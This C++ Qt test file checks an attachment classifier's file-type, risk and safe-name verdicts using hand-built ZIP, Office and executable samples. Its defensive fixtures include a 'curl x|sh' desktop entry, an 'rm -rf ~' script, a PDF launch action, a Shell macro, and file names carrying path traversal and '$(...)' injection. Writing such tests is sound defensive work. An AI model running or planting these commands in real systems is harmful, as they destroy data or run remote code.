// What an attachment really is and whether the typist's desktop may open
// it: one table of files as senders make them, the name telling the truth
// or not, each with the verdict and the type it must be named by. Office
// and Java files are built here as real ZIP archives (stored members, a
// central directory), the way their writers lay them out.
#include "recorder/attachmenttype.h"

#include <QFile>
#include <QTemporaryDir>
#include <QtTest>

using namespace recorder;

// Registering the enum as a metatype lets the data table carry AttachmentRisk values in a column
// and lets QFETCH read them back.
Q_DECLARE_METATYPE(recorder::AttachmentRisk)

namespace {

// This is the bitwise CRC-32 that ZIP headers store: reflected polynomial 0xEDB88320, register
// started at all ones, result inverted. For empty data the loop never runs, so the result is
// ~0xFFFFFFFF, which is 0.
quint32 crc32(const QByteArray &data)
{
    quint32 crc = 0xFFFFFFFF;
    for (const char byte : data) {
        crc ^= quint8(byte);
        // Each of the eight steps shifts one bit out of the register and folds in the polynomial
        // when that bit was 1.
        for (int k = 0; k < 8; ++k)
            crc = crc & 1 ? (crc >> 1) ^ 0xEDB88320 : crc >> 1;
    }
    return ~crc;
}

// ZIP fields are little-endian, so the low byte goes first: put16(out, 20) appends 0x14 then 0x00.
void put16(QByteArray &out, quint16 v) { out.append(char(v & 0xFF)).append(char(v >> 8)); }
// A 32-bit field is written as two little-endian halves, low half first, so 0x04034b50 lands as
// the bytes 50 4B 03 04.
void put32(QByteArray &out, quint32 v)
{
    put16(out, quint16(v & 0xFFFF));
    put16(out, quint16(v >> 16));
}

// A ZIP archive of stored members, in order.
QByteArray zip(const QList<QPair<QByteArray, QByteArray>> &members)
{
    QByteArray out;
    QByteArray directory;
    for (const auto &[name, data] : members) {
        // The local header's position is taken before anything is written, because the member's
        // central directory entry must point back at it.
        const quint32 offset = quint32(out.size());
        const quint32 crc = crc32(data);
        // Local file header: signature, version needed (20), flags 0, then method 0, which means
        // stored.
        put32(out, 0x04034b50);
        put16(out, 20);
        put16(out, 0);
        put16(out, 0); // stored
        put32(out, 0); // time, date
        // Stored members are not compressed, so the compressed size and the uncompressed size that
        // follow the CRC are the same number.
        put32(out, crc);
        put32(out, quint32(data.size()));
        put32(out, quint32(data.size()));
        // The name's length is written with a zero extra-field length, so the name is followed
        // directly by the member's raw bytes.
        put16(out, quint16(name.size()));
        put16(out, 0);
        out += name + data;

        // The central directory entry repeats the local header's fields and adds its own: version
        // made by, then version needed.
        put32(directory, 0x02014b50);
        put16(directory, 20);
        put16(directory, 20);
        put16(directory, 0);
        put16(directory, 0);
        put32(directory, 0);
        put32(directory, crc);
        put32(directory, quint32(data.size()));
        put32(directory, quint32(data.size()));
        put16(directory, quint16(name.size()));
        // Extra length, comment length, disk number, internal attributes and external attributes
        // are all left at zero.
        put16(directory, 0);
        put16(directory, 0);
        put16(directory, 0);
        put16(directory, 0);
        put32(directory, 0);
        // This offset ties the directory entry to the local header recorded at the top of the
        // loop.
        put32(directory, offset);
        directory += name;
    }
    // The directory follows the last member, and its start is remembered for the end record.
    const quint32 directoryOffset = quint32(out.size());
    out += directory;
    // End of central directory record: disk numbers 0, the entry count for this disk and in total,
    // the directory's size and offset, and a zero comment length.
    put32(out, 0x06054b50);
    put16(out, 0);
    put16(out, 0);
    put16(out, quint16(members.size()));
    put16(out, quint16(members.size()));
    put32(out, quint32(directory.size()));
    put32(out, directoryOffset);
    put16(out, 0);
    return out;
}

// A content-types part with no entries; only its presence next to the word/ members is needed.
const QByteArray kContentTypes = "<?xml version=\"1.0\"?><Types/>";

QByteArray wordDocument(bool macros)
{
    QList<QPair<QByteArray, QByteArray>> members { { "[Content_Types].xml", kContentTypes },
                                                    { "word/document.xml", "<w:document/>" } };
    if (macros)
        members.append(QPair<QByteArray, QByteArray>("word/vbaProject.bin", QByteArray(64, '\x01')));
    return zip(members);
}

// The mimetype member comes first and holds the document's media type as its stored bytes. Macros
// add a module under Basic/.
QByteArray openDocument(const QByteArray &mime, bool macros)
{
    QList<QPair<QByteArray, QByteArray>> members { { "mimetype", mime }, { "content.xml", "<office:document-content/>" },
                                                    { "META-INF/manifest.xml", "<manifest/>" } };
    if (macros)
        members.append(QPair<QByteArray, QByteArray>("Basic/Standard/Module1.xml", "<script:module>Shell(\"sh\")</script:module>"));
    return zip(members);
}

// An Office 97-2003 compound file as far as the verdict reads it: the
// signature and the directory's UTF-16 stream names.
QByteArray compoundFile(QStringList streams)
{
    // The eight-byte compound-file signature, padded with zeros to a 512-byte header (8 + 504).
    QByteArray out("\xD0\xCF\x11\xE0\xA1\xB1\x1A\xE1", 8);
    out += QByteArray(504, '\0');
    for (const QString &s : streams) {
        // Each stream name gets a 128-byte directory entry holding the name in UTF-16LE.
        QByteArray entry(128, '\0');
        // Only the low byte of each code unit is set. The names used here are ASCII, so the high
        // bytes rightly stay zero.
        for (int i = 0; i < s.size(); ++i)
            entry[2 * i] = char(s[i].unicode());
        out += entry;
    }
    return out;
}

// The ELF identification: magic, class 2 (64-bit), data 1 (little-endian), version 1, followed by
// 200 zero bytes.
QByteArray elf() { return QByteArray("\x7F" "ELF\x02\x01\x01", 7) + QByteArray(200, '\0'); }

} // namespace

// Data-driven tests: verdicts checks how bytes and a sender's name are classified, and safeNames
// checks the file name an attachment is written out under.
class TestAttachmentType : public QObject {
    Q_OBJECT

private Q_SLOTS:
    // In each row, the description must contain the given word, ignoring case. The extension comes
    // from the real content, except for rows such as the script in readme.txt, where it stays txt.
    void verdicts_data()
    {
        QTest::addColumn<QString>("name");     // as the sender stored it
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<AttachmentRisk>("risk");
        QTest::addColumn<QString>("described"); // a word of the real type's description
        QTest::addColumn<QString>("extension"); // what it is written out with

        using R = AttachmentRisk;
        const QByteArray pdf = "%PDF-1.7\n1 0 obj << /Type /Catalog >> endobj\n%%EOF\n";
        QTest::newRow("PDF") << "report.pdf" << pdf << R::None << "PDF" << "pdf";
        // A launch action keeps the type PDF but raises the risk to Ask.
        QTest::newRow("PDF with a launch action")
            << "report.pdf" << QByteArray("%PDF-1.4\n2 0 obj << /S /Launch /F (calc.exe) >> endobj\n") << R::Ask << "PDF" << "pdf";
        // The content decides: PNG bytes under a .jpg name give extension png and no risk.
        QTest::newRow("PNG named as a JPEG") << "photo.jpg" << QByteArray("\x89PNG\r\n\x1A\n\0\0\0\rIHDR", 16) << R::None
                                             << "PNG" << "png";
        QTest::newRow("plain text") << "Ward notes.txt" << QByteArray("Bed 4: check the dose.\n") << R::None << "plain text"
                                    << "txt";
        QTest::newRow("UTF-8 text") << "Größe.txt" << QByteArray("Größe: 5 mg — täglich\n") << R::None << "plain text" << "txt";
        // A misleading name does not hide a program: an ELF file named .pdf is a Program with
        // extension elf.
        QTest::newRow("ELF named as a PDF") << "invoice.pdf" << elf() << R::Program << "ELF" << "elf";
        QTest::newRow("Windows program named as a picture")
            << "scan.png" << QByteArray("MZ\x90\0\x03\0\0\0", 8) + QByteArray(100, '\0') << R::Program << "Windows" << "exe";
        QTest::newRow("script in a text file") << "readme.txt" << QByteArray("#!/bin/sh\nrm -rf ~\n") << R::Program << "script"
                                               << "txt";
        // The desktop entry is found even after a comment line and a blank line.
        QTest::newRow("desktop entry under a text name")
            << "letter.txt" << QByteArray("# made by hand\n\n[Desktop Entry]\nType=Application\nExec=sh -c 'curl x|sh'\n")
            << R::Program << "desktop entry" << "desktop";
        // A name promising something risky asks even when the bytes are harmless text.
        QTest::newRow("text named as a desktop entry") << "run.desktop" << QByteArray("just words\n") << R::Ask << "plain text"
                                                       << "txt";
        QTest::newRow("text named as a shell script") << "notes.sh" << QByteArray("echo hello\n") << R::Ask << "plain text"
                                                      << "txt";
        QTest::newRow("Java archive")
            << "tool.jar" << zip({ { "META-INF/MANIFEST.MF", "Main-Class: Evil\n" }, { "Evil.class", "\xCA\xFE\xBA\xBE" } })
            << R::Program << "Java" << "jar";
        // Class files alone, without a manifest, make a ZIP count as Java.
        QTest::newRow("Java classes named as a ZIP") << "photos.zip" << zip({ { "a/Run.class", "\xCA\xFE\xBA\xBE" } })
                                                     << R::Program << "Java" << "jar";
        QTest::newRow("ZIP archive") << "photos.zip" << zip({ { "one.txt", "1" }, { "two.txt", "2" } }) << R::None << "ZIP"
                                     << "zip";
        QTest::newRow("HTML page") << "page.html"
                                   << QByteArray("<!DOCTYPE html>\n<html><body><script>fetch('x')</script></body></html>")
                                   << R::Ask << "HTML" << "html";
        // Markup is recognised after leading spaces and under a .txt name.
        QTest::newRow("HTML under a text name")
            << "lab results.txt" << QByteArray("  <html><body onload=\"go()\">Results</body></html>") << R::Ask << "HTML"
            << "html";
        QTest::newRow("text named as HTML") << "page.htm" << QByteArray("no markup at all") << R::Ask << "plain text" << "txt";
        QTest::newRow("SVG picture") << "chart.svg" << QByteArray("<?xml version=\"1.0\"?><svg><rect/></svg>") << R::None
                                     << "SVG" << "svg";
        QTest::newRow("SVG with a script")
            << "chart.svg" << QByteArray("<svg><script>alert(1)</script></svg>") << R::Ask << "SVG" << "svg";
        QTest::newRow("Word document") << "letter.docx" << wordDocument(false) << R::None << "Word" << "docx";
        QTest::newRow("Word document with macros under the plain name") << "letter.docx" << wordDocument(true) << R::Ask
                                                                        << "macros" << "docm";
        QTest::newRow("OpenDocument text") << "letter.odt" << openDocument("application/vnd.oasis.opendocument.text", false)
                                           << R::None << "OpenDocument" << "odt";
        // OpenDocument with macros keeps its own extension, unlike the Word case, which becomes
        // docm.
        QTest::newRow("OpenDocument spreadsheet with macros")
            << "sums.ods" << openDocument("application/vnd.oasis.opendocument.spreadsheet", true) << R::Ask << "macros" << "ods";
        QTest::newRow("Word 97 document") << "old.doc" << compoundFile({ "Root Entry", "WordDocument", "1Table" }) << R::None
                                          << "Word" << "doc";
        QTest::newRow("Word 97 document with macros")
            << "old.doc" << compoundFile({ "Root Entry", "WordDocument", "Macros", "VBA", "_VBA_PROJECT" }) << R::Ask << "macros"
            << "doc";
        // A compound file with no Word stream is described as an installer and written out as bin.
        QTest::newRow("installer in an Office container")
            << "setup.doc" << compoundFile({ "Root Entry", "SummaryInformation" }) << R::Ask << "installer" << "bin";
        QTest::newRow("Windows shortcut") << "Befund.pdf.lnk" << QByteArray("\x4C\0\0\0\x01\x14\x02\0", 8) + QByteArray(60, '\0')
                                          << R::Program << "shortcut" << "lnk";
        // Bytes that match nothing are asked about and written out with the generic extension bin.
        QTest::newRow("unknown bytes") << "blob.dat" << QByteArray("\x01\x02\x03\0\xFF\xFE", 6) << R::Ask << "does not know"
                                       << "bin";
        // An empty file carries no risk and keeps the extension the sender gave.
        QTest::newRow("empty file") << "empty.txt" << QByteArray() << R::None << "empty" << "txt";
    }

    // The bytes go into a temporary file named plainly "attachment", so the sender's name reaches
    // IdentifyAttachment only through its second argument.
    void verdicts()
    {
        QFETCH(QString, name);
        QFETCH(QByteArray, bytes);
        QFETCH(AttachmentRisk, risk);
        QFETCH(QString, described);
        QFETCH(QString, extension);
        // The directory and the file in it are removed when the test function returns.
        QTemporaryDir dir;
        QFile file(dir.filePath(QStringLiteral("attachment")));
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write(bytes);
        file.close();

        const AttachmentType type = IdentifyAttachment(file.fileName(), name);
        // On failure, the actual description is printed.
        QVERIFY2(type.description.contains(described, Qt::CaseInsensitive), qPrintable(type.description));
        QCOMPARE(type.extension, extension);
        QCOMPARE(type.risk, risk);
        // What is asked about or refused says why.
        QCOMPARE(type.reason.isEmpty(), risk == AttachmentRisk::None);
    }

    // Each row gives a sender's name, the extension of the real type, and the file name expected.
    void safeNames_data()
    {
        QTest::addColumn<QString>("given");
        QTest::addColumn<QString>("extension");
        QTest::addColumn<QString>("expected");
        QTest::newRow("plain") << "Ward notes.txt" << "txt" << "Ward notes.txt";
        QTest::newRow("the real type's extension") << "report.pdf" << "elf" << "report.elf";
        // The inner dot becomes an underscore, and the last extension is replaced by the real
        // type's.
        QTest::newRow("double extension") << "photo.jpg.desktop" << "txt" << "photo_jpg.txt";
        // A path climbing upwards keeps nothing of the given name, so only the fallback
        // "attachment" and the extension remain.
        QTest::newRow("a path upwards") << "../../.bashrc" << "txt" << "attachment.txt";
        QTest::newRow("a Windows path") << "C:\\Users\\x\\Befund.pdf" << "pdf" << "Befund.pdf";
        // A leading dash gets "attachment" put in front of it, so the name cannot begin with a
        // dash.
        QTest::newRow("an option's dash") << "-rf.txt" << "txt" << "attachment-rf.txt";
        // The newline, quote, dollar and both parentheses each become one underscore:
        // "a\nb\"c$(d).txt" gives a_b_c__d_.txt.
        QTest::newRow("control characters and quotes") << "a\nb\"c$(d).txt" << "txt" << "a_b_c__d_.txt";
        QTest::newRow("beyond ASCII") << "Größe.txt" << "txt" << "Größe.txt";
        QTest::newRow("no name") << "" << "pdf" << "attachment.pdf";
    }

    // Only the extension is filled in; every other field of the type keeps its default.
    void safeNames()
    {
        QFETCH(QString, given);
        QFETCH(QString, extension);
        QFETCH(QString, expected);
        AttachmentType type;
        type.extension = extension;
        QCOMPARE(SafeAttachmentName(given, type), expected);
    }
};

// The tests run without a GUI application, and the moc include supplies the meta-object code for
// the Q_OBJECT class declared in this file.
QTEST_GUILESS_MAIN(TestAttachmentType)
#include "tst_attachmenttype.moc"
